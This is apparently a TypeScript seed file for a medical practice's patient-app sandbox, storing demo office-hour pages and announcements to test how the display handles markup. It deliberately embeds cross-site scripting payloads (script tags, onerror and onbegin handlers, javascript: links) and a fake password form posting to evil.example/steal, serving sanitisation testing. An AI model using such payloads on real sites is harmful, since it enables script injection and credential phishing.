/*
 * Stores two kinds of practice content, information pages and announcements, and separately which
 * patient sees which of them and in what order. seedInformation first writes the content from the
 * constants, then walks READERS to link it to patients, so one page or announcement serves several
 * readers without being copied. The HTML is stored exactly as written, including the hostile
 * pieces, which puts the duty of cleaning it on whatever displays it. The tables have to exist
 * first, along with the patients and both practices.
 */
import { SANDBOX_OTHER_PRACTICE_ID, SANDBOX_PRACTICE_ID } from '../appSettings';
import { DEMO_PATIENTS } from './accounts';
import type { SeedContext } from './context';
import { SIGN_IN_COVER } from './hostile';

// Demo useful information and announcements. The pages carry real markup and,
// in "Using the Patient App" and the portal announcement, hostile markup that
// must never run. The announcements' texts are 10, 55, 56 and 200 UTF-16 code
// units long, one has a character outside the basic plane where the list cuts
// it, one has markup to be listed as the text it shows, and one has no CONTENT at all.
// Lucas has neither pages nor announcements, so the empty lists show.

export const INFORMATION_SCHEMA = `
CREATE TABLE useful_info (
  info_id INTEGER PRIMARY KEY,
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  category TEXT NOT NULL,
  detailed_info TEXT NOT NULL
);
-- Which patients see a page, in which order.
CREATE TABLE useful_info_readers (
  info_id INTEGER NOT NULL REFERENCES useful_info(info_id),
  patient_id TEXT NOT NULL REFERENCES patients(patient_id),
  position INTEGER NOT NULL,
  PRIMARY KEY (info_id, patient_id)
);
CREATE TABLE announcements (
  announcement_id INTEGER PRIMARY KEY,
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  subject TEXT NOT NULL,
  -- NULL: the list entry has no CONTENT member.
  content TEXT,
  time TEXT NOT NULL,
  announcement_content TEXT NOT NULL
);
CREATE TABLE announcement_recipients (
  announcement_id INTEGER NOT NULL REFERENCES announcements(announcement_id),
  patient_id TEXT NOT NULL REFERENCES patients(patient_id),
  position INTEGER NOT NULL,
  PRIMARY KEY (announcement_id, patient_id)
);
`;

/** Markup that runs script wherever it is applied unsanitised; each piece reports to window.__hostile. */
export const HOSTILE_MARKUP = [
  `<script>window.__hostile && window.__hostile('script')</script>`,
  `<img src="/no-such-picture.png" alt="" onerror="window.__hostile && window.__hostile('onerror')">`,
  `<a href="javascript:window.__hostile && window.__hostile('link')">Open the help</a>`,
  `<iframe srcdoc="<script>parent.__hostile && parent.__hostile('iframe')</script>"></iframe>`,
  `<svg><animate attributeName="x" dur="1s" onbegin="window.__hostile && window.__hostile('svg')"/></svg>`,
  `<form action="https://evil.example/steal"><input name="password" placeholder="Confirm your password"></form>`,
  `<style>body { display: none; }</style>`,
  `<div onclick="window.__hostile && window.__hostile('click')">Tap here for help</div>`,
  SIGN_IN_COVER,
].join('\n');

/**
 * The html goes into detailed_info unchanged. Nothing here says who reads a page; READERS decides
 * that by id.
 */
interface DemoPage {
  id: number;
  category: string;
  html: string;
}

/**
 * Plain pages differ in the markup they need kept: a table with row headers, an ordered list with
 * a link, an inline colour and an entity. Page 1104 sets the hostile pieces between two harmless
 * paragraphs, so a display that drops the whole text, instead of just those pieces, can be told
 * apart. Only Maria is given 1104.
 */
const PAGES: DemoPage[] = [
  {
    id: 1101,
    category: 'Office Hours',
    html: `<h3>Riverbend Main Clinic</h3>
<table>
  <tr><th scope="row">Monday to Friday</th><td>8:00 am to 6:00 pm</td></tr>
  <tr><th scope="row">Saturday</th><td>9:00 am to 1:00 pm</td></tr>
  <tr><th scope="row">Sunday</th><td>Closed</td></tr>
</table>
<p>Outside these hours call <strong>(217) 555-0140</strong> and follow the message to reach the doctor on call.</p>`,
  },
  {
    id: 1102,
    category: 'Preparing for Your Visit',
    html: `<p>Please bring:</p>
<ol>
  <li>your insurance card and a photo ID,</li>
  <li>a list of the <em>medications and supplements</em> you take,</li>
  <li>any results from other doctors.</li>
</ol>
<p>New patients can fill in the forms ahead of time at
<a href="https://riverbend.example/forms">riverbend.example/forms</a>.</p>`,
  },
  {
    id: 1103,
    category: 'Insurance & Billing',
    html: `<p>We accept most plans, including:</p>
<ul><li>Blue Prairie Health</li><li>Medicare &amp; Medicaid</li><li>Lincoln Mutual</li></ul>
<p style="color: #8a1c1c">Co-pays are due at the time of the visit.</p>`,
  },
  {
    id: 1104,
    category: 'Using the Patient App',
    html: `<p>Sign in once with your e-mail address; after that the app asks only for your password.</p>
${HOSTILE_MARKUP}
<p>Forgot your password? Use <b>Forgot password</b> on the sign-in page.</p>`,
  },
  {
    id: 1105,
    category: 'Flu Season',
    html: `<h3>Flu shots for the whole family</h3>
<p>Walk in any weekday morning: no appointment needed for children over <strong>6 months</strong>.</p>`,
  },
];

/**
 * An announcement has two texts that do not depend on each other: content is the short one for the
 * list, html the full one. Neither is derived from the other, so a change to the message has to be
 * made in both.
 */
interface DemoAnnouncement {
  id: number;
  subject: string;
  /** Left out: the entry has no CONTENT. */
  content?: string;
  /**
   * Counted back from the day of the seed, so announcements keep their age after each reset.
   */
  daysAgo: number;
  /** Local time of day, HH:MM:SS. */
  at: string;
  html: string;
}

/**
 * The lengths of the content texts matter, so count again after any edit: the texts of 2102 and
 * 2103 are 55 and 56 units long, one on each side of a limit of 55. In 2105 the 54 units before
 * the emoji put its two halves at indexes 54 and 55, so a plain cut after 55 units would split the
 * pair and leave a broken character.
 */
const ANNOUNCEMENTS: DemoAnnouncement[] = [
  {
    id: 2101,
    subject: 'Flu shots are here',
    content: 'Flu shots!',
    daysAgo: 1,
    at: '08:15:00',
    html: `<p>This season's <strong>flu vaccine</strong> has arrived. Walk in any weekday morning.</p>`,
  },
  {
    id: 2102,
    subject: 'New patient portal',
    content: 'Our new patient portal opens on Monday for all families',
    daysAgo: 4,
    at: '10:00:00',
    html: `<p>The portal opens on Monday.</p>\n${HOSTILE_MARKUP}\n<p>See you there!</p>`,
  },
  {
    id: 2103,
    subject: 'Earlier lab hours',
    content: 'The lab on the second floor opens at 7 am every weekday.',
    daysAgo: 9,
    at: '16:45:00',
    html: `<p>The lab now opens at <b>7:00 am</b>. Fasting tests are best done before 9:00 am.</p>`,
  },
  {
    id: 2104,
    subject: 'Evening hours at Northside',
    content:
      'From next month our Northside clinic stays open until 8 pm on Tuesdays and Thursdays, so that working families ' +
      'can bring their children after school. Book your late visits in the app or call the desk.',
    daysAgo: 16,
    at: '09:05:00',
    html: `<h3>Evening hours</h3><p>Tuesdays and Thursdays until <strong>8:00 pm</strong> at Riverbend Northside.</p>
<ul><li>Pediatric visits</li><li>Vaccinations</li><li>Follow-up visits</li></ul>`,
  },
  {
    id: 2105,
    subject: 'Welcome, new nurses',
    content: 'Welcome to our two new nurses, Ana and Lin! Say hello \u{1F44B} at your next visit to the second floor.',
    daysAgo: 30,
    at: '12:00:00',
    html: `<p>Ana and Lin joined the care team this spring. \u{1F44B}</p>`,
  },
  {
    id: 2106,
    subject: 'Parking lot closed on Saturday',
    daysAgo: 45,
    at: '07:30:00',
    html: `<p>The parking lot is repaved this Saturday; please park on <em>Oak Avenue</em>.</p>`,
  },
  {
    id: 2107,
    subject: 'Markup in a short text',
    content: `<b>New:</b> <img src=x onerror="window.__hostile && window.__hostile('content')"> lab hours`,
    daysAgo: 60,
    at: '14:20:00',
    html: `<p><b>New:</b> lab hours from next month.</p>`,
  },
];

/** Who sees which pages and announcements, in their order. */
const READERS: Record<string, { pages: number[]; announcements: number[] }> = {
  [DEMO_PATIENTS.maria]: {
    pages: [1101, 1102, 1103, 1104, 1105],
    announcements: [2101, 2102, 2103, 2104, 2105, 2106, 2107],
  },
  [DEMO_PATIENTS.sofia]: { pages: [1101, 1105], announcements: [2103, 2105] },
  [DEMO_PATIENTS.john]: { pages: [1101, 1102, 1103], announcements: [2101, 2104, 2106] },
  [DEMO_PATIENTS.lucas]: { pages: [], announcements: [] },
};

/**
 * Takes isoDay off the context and calls it alone, which works because seedContext builds it from
 * a local function and not through this. The order of the steps matters: pages and announcements
 * go in before the link rows that refer to them.
 */
export function seedInformation({ db, isoDay }: SeedContext): void {
  const page = db.prepare(
    'INSERT INTO useful_info (info_id, practice_id, category, detailed_info) VALUES (?, ?, ?, ?)',
  );
  // One statement is prepared and run for each page, all under the sandbox practice; the page of
  // the other practice is added by hand right after.
  for (const { id, category, html } of PAGES) page.run(id, SANDBOX_PRACTICE_ID, category, html);
  // The other practice's page is never listed at this one.
  page.run(1201, SANDBOX_OTHER_PRACTICE_ID, 'Lakeside Hours', '<p>Monday to Friday, 9 am to 5 pm.</p>');

  const announcement = db.prepare(
    `INSERT INTO announcements (announcement_id, practice_id, subject, content, time, announcement_content)
     VALUES (?, ?, ?, ?, ?, ?)`,
  );
  for (const { id, subject, content, daysAgo, at, html } of ANNOUNCEMENTS) {
    // Only a missing content becomes NULL; an empty string would be stored as text, which is a
    // different case for the list. The time has a space between day and hour, as in "2024-03-05
    // 08:15:00", and not the T that the billing records use.
    announcement.run(id, SANDBOX_PRACTICE_ID, subject, content ?? null, `${isoDay(-daysAgo)} ${at}`, html);
  }

  // The pair of info_id and patient_id is the primary key, so naming the same page twice for one
  // patient in READERS makes the insert fail instead of showing it twice.
  const reader = db.prepare('INSERT INTO useful_info_readers (info_id, patient_id, position) VALUES (?, ?, ?)');
  const recipient = db.prepare(
    'INSERT INTO announcement_recipients (announcement_id, patient_id, position) VALUES (?, ?, ?)',
  );
  // Positions are the array indexes, starting at 0 for each patient and for each of the two lists.
  // A patient with empty lists, like Lucas, gets no rows from this loop.
  for (const [patientId, { pages, announcements }] of Object.entries(READERS)) {
    pages.forEach((id, position) => reader.run(id, patientId, position));
    announcements.forEach((id, position) => recipient.run(id, patientId, position));
  }
  // Links Lucas to the other practice's page. His list at the sandbox practice should still come
  // out empty, so a query that follows the reader rows without also checking practice_id shows
  // itself here by listing "Lakeside Hours".
  reader.run(1201, DEMO_PATIENTS.lucas, 0);
}
